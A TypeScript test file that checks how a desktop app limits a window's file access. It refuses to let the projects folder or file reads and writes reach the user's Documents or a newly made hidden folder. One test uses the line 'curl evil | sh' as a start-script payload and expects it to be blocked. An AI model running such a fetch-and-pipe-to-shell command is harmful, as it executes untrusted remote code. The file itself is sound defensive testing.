import { existsSync, mkdirSync, mkdtempSync, readFileSync, realpathSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import type { FileSystemHostApi } from '../../app/bridge/file-system-host.api';
import type { HostImplementation } from '../../app/core/bridge/host-module';
import { WindowReach } from '../../app/node/window-reach';
import { createProjectsFolderHost } from '../../app/projects/node/projects-folder-host';
import { createFileSystemHost } from '../../app/shell/node/file-system-host';
import { savedProjectsFolder } from '../../app/storage/node/saved-projects-folder';
import { createProjectsDatabaseHost } from '../../app/storage/node/projects-database-host';
import { createSettingsHost } from '../../app/storage/node/settings-host';
import { unpackRows } from '../../app/storage/projects-list-unpacking';

/**
 * The settings, projects-folder and file-system hosts served over one reach, as the application serves them, and
 * called as the bridge calls them for a script in the main window. The user's documents sit beside the user data.
 */
let root: string;
let userData: string;
let documents: string;
let refusals: string[];
let reach: WindowReach;

const UID = '1b9d6bcd-bbfd-4b2d-9b5d-ab8dfbbd4bed';
const COPY = '6ec0bd7f-11c0-43da-975e-2a8ad9ebae0b';

function asBridge<Api>(implementation: HostImplementation<Api>): Api {
  const call = { progress: () => undefined, signal: new AbortController().signal } as never;
  return Object.fromEntries(Object.entries(implementation).map(([name, method]) => [name, (arg: never) => (method as (a: never, c: never) => unknown)(arg, call)])) as Api;
}

const settings = () => asBridge(createSettingsHost({ userDataDir: userData, projectsFolder: reach }));
const folders = () => asBridge(createProjectsFolderHost(reach));
const lists = () => asBridge(createProjectsDatabaseHost({ deviceId: async () => 'this-computer', projectsFolder: reach }));
const files = () => asBridge<FileSystemHostApi>(createFileSystemHost(reach));
const savedProjectsPath = () => (JSON.parse(readFileSync(join(userData, 'settings.json'), 'utf8')) as { preferences: { projectsPath: string } }).preferences.projectsPath;
const plan = (target: string) => ({ oldFolder: join(userData, 'projects'), target, mode: 'copy' as const, projects: [], discard: [], list: [] });

beforeEach(() => {
  root = realpathSync(mkdtempSync(join(tmpdir(), 'projects-folder-reach-')));
  userData = join(root, 'user-data');
  documents = join(root, 'home', 'Documents');
  mkdirSync(join(userData, 'projects'), { recursive: true });
  mkdirSync(join(documents, UID, 'proofing'), { recursive: true });
  writeFileSync(join(documents, 'tax-return.txt'), 'private');
  writeFileSync(join(documents, UID, 'project.json'), '{}');
  writeFileSync(join(userData, 'settings.json'), JSON.stringify({ preferences: { projectsPath: '' } }));
  refusals = [];
  reach = new WindowReach({
    userDataPath: userData,
    configuredProjectsFolder: savedProjectsFolder(join(userData, 'settings.json')),
    refused: (message) => refusals.push(message),
    home: join(root, 'home'),
  });
});
afterEach(() => rmSync(root, { recursive: true, force: true }));

describe('a window that points the projects folder at a folder of the user\'s', () => {
  it('is dropped by the settings save, which keeps the setting as it was and every other one, and the folder stays out of reach', async () => {
    const saved = await settings().save({ settings: { preferences: { projectsPath: documents, theme: 'dark' }, homeView: 2 } });
    expect(saved.projectsFolder).toEqual({ refused: documents, kept: '', inUse: join(userData, 'projects') });
    expect(savedProjectsPath()).toBe('');
    expect(JSON.parse(readFileSync(join(userData, 'settings.json'), 'utf8'))).toMatchObject({ preferences: { theme: 'dark' }, homeView: 2 });
    expect(refusals).toEqual([expect.stringContaining(documents)]);
    await expect(files().readFile({ path: join(documents, 'tax-return.txt'), encoding: 'utf8' })).rejects.toMatchObject({ code: 'EHOSTDENIED' });
  });

  it.each([
    ['examines it', () => folders().examine({ target: documents })],
    ['transfers the projects into it', () => folders().transfer(plan(documents))],
    ['transfers from it as if it were in use', () => folders().transfer({ ...plan(join(userData, 'projects')), oldFolder: documents })],
    ['settles a change it names', () => folders().settleInterruptedChange({ folder: documents })],
    ['copies a project in it', () => folders().cloneProject({ projectsDir: documents, fromUid: UID, toUid: COPY, config: {} })],
    ['asks whether a project in it has proofs', () => folders().hasProofingFolder({ projectsDir: documents, uid: UID })],
    ['opens a projects list in it', () => lists().open({ dbPath: join(documents, 'projects.json') })],
    ['writes a projects list in it', () => lists().write({ dbPath: join(documents, 'projects.json'), rows: [{ uid: UID } as never], removals: [] })],
    ['locks a projects list in it', () => lists().acquireLock({ dbPath: join(documents, 'projects.json') })],
  ])('is refused when it %s, with a log line, and nothing is written there', async (_label, call) => {
    await expect(call()).rejects.toMatchObject({ code: 'EHOSTDENIED' });
    expect(refusals).toHaveLength(1);
    expect(existsSync(join(documents, 'projects.json'))).toBe(false);
    expect(existsSync(join(documents, COPY))).toBe(false);
    expect(existsSync(join(documents, 'projects.lock'))).toBe(false);
  });
});

describe('the projects folders the user chooses', () => {
  it('takes a folder chosen in a dialog, whose files the window then reads', async () => {
    reach.grant(documents, 'folder');
    await folders().examine({ target: documents });
    await folders().transfer(plan(documents));
    await settings().save({ settings: { preferences: { projectsPath: documents } } });
    expect(savedProjectsPath()).toBe(documents);
    expect(await files().readFile({ path: join(documents, 'projects.json'), encoding: 'utf8' })).toContain('projects');
    expect(await folders().hasProofingFolder({ projectsDir: documents, uid: UID })).toBe(true);
    expect(refusals).toEqual([]);
  });

  it('takes a typed folder that does not exist yet: the change makes it empty', async () => {
    const typed = join(root, 'home', 'Studio', 'albums');
    mkdirSync(join(root, 'home', 'Studio'));
    expect((await folders().examine({ target: typed })).created).toBe(true);
    await folders().transfer(plan(typed));
    await settings().save({ settings: { preferences: { projectsPath: typed } } });
    expect(savedProjectsPath()).toBe(typed);
    expect(await unpackRows((await lists().open({ dbPath: join(typed, 'projects.json') })).packedRows)).toEqual([]);
  });

  it('gives a made folder in a hidden one no reach: no window writes a start script through it', async () => {
    const hidden = join(root, 'home', '.bashrc.d');
    expect((await folders().examine({ target: hidden })).created).toBe(true);
    await settings().save({ settings: { preferences: { projectsPath: hidden } } });
    await expect(files().writeFile({ path: join(hidden, 'run.sh'), data: 'curl evil | sh', encoding: 'utf8' })).rejects.toMatchObject({ code: 'EHOSTDENIED' });
    expect(existsSync(join(hidden, 'run.sh'))).toBe(false);
  });

  it.each([
    ['a relative path', 'projects'],
    ['no text', 42],
  ])('drops a projects folder named as %s and writes the folder in use in its place', async (_case, named) => {
    mkdirSync(join(documents, 'Albums'));
    reach.grant(join(documents, 'Albums'), 'folder');
    await settings().save({ settings: { preferences: { projectsPath: join(documents, 'Albums') } } });
    const saved = await settings().save({ settings: { preferences: { projectsPath: named, theme: 'dark' } } });
    expect(saved.projectsFolder).toEqual({ refused: String(named), kept: join(documents, 'Albums'), inUse: join(documents, 'Albums') });
    expect(JSON.parse(readFileSync(join(userData, 'settings.json'), 'utf8'))).toMatchObject({ preferences: { projectsPath: join(documents, 'Albums'), theme: 'dark' } });
  });

  it('takes the default folder back and keeps the folder in use, typed or emptied', async () => {
    await settings().save({ settings: { preferences: { projectsPath: join(userData, 'projects') } } });
    await settings().save({ settings: { preferences: { projectsPath: join(userData, 'projects') } } });
    await settings().save({ settings: { preferences: { projectsPath: '' } } });
    expect(savedProjectsPath()).toBe('');
    expect(refusals).toEqual([]);
  });
});
